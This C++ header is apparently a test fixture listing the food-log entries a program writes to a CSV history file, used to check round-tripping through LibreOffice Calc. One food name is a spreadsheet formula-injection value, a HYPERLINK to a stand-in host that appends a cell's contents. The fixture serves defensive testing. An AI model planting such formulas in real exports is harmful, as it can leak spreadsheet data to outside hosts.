#pragma once
#include "log/FoodInfo.h"
#include "platform/core/OleDateTime.h"

#include <vector>

// The entries of tests/log/data/written.history.csv, as the program wrote
// them; libreoffice-saved.history.csv is that file opened and saved by
// LibreOffice Calc 7.4 with its CSV defaults (soffice --headless
// --convert-to csv): fields quoted, day counts and numbers to 15 digits, LF.
inline std::vector<CFoodInfo> writtenEntries()
{
    return {
        CFoodInfo("Beef 3oz", "Meat", COleDateTime(2026, 10, 1, 8, 30, 17), 0.33, 0.33 * 22.5),
        CFoodInfo("Salmon, 3oz", "Fish", COleDateTime(2026, 10, 2, 19, 5, 0), 1.0, 21.9),
        CFoodInfo("=HYPERLINK(\"http://x.test/?\"&A2;\"x\")", "Dairy", COleDateTime(2026, 10, 3, 12, 0, 0), 1.5, 10.5),
        CFoodInfo("'Nduja", "Nuts", COleDateTime(2026, 10, 4, 7, 15, 45), 1.0, 2.0 / 3.0),
        CFoodInfo("-10% fat", "Nuts", COleDateTime(2026, 10, 4, 7, 15, 45), 2.0, 14.0)};
}
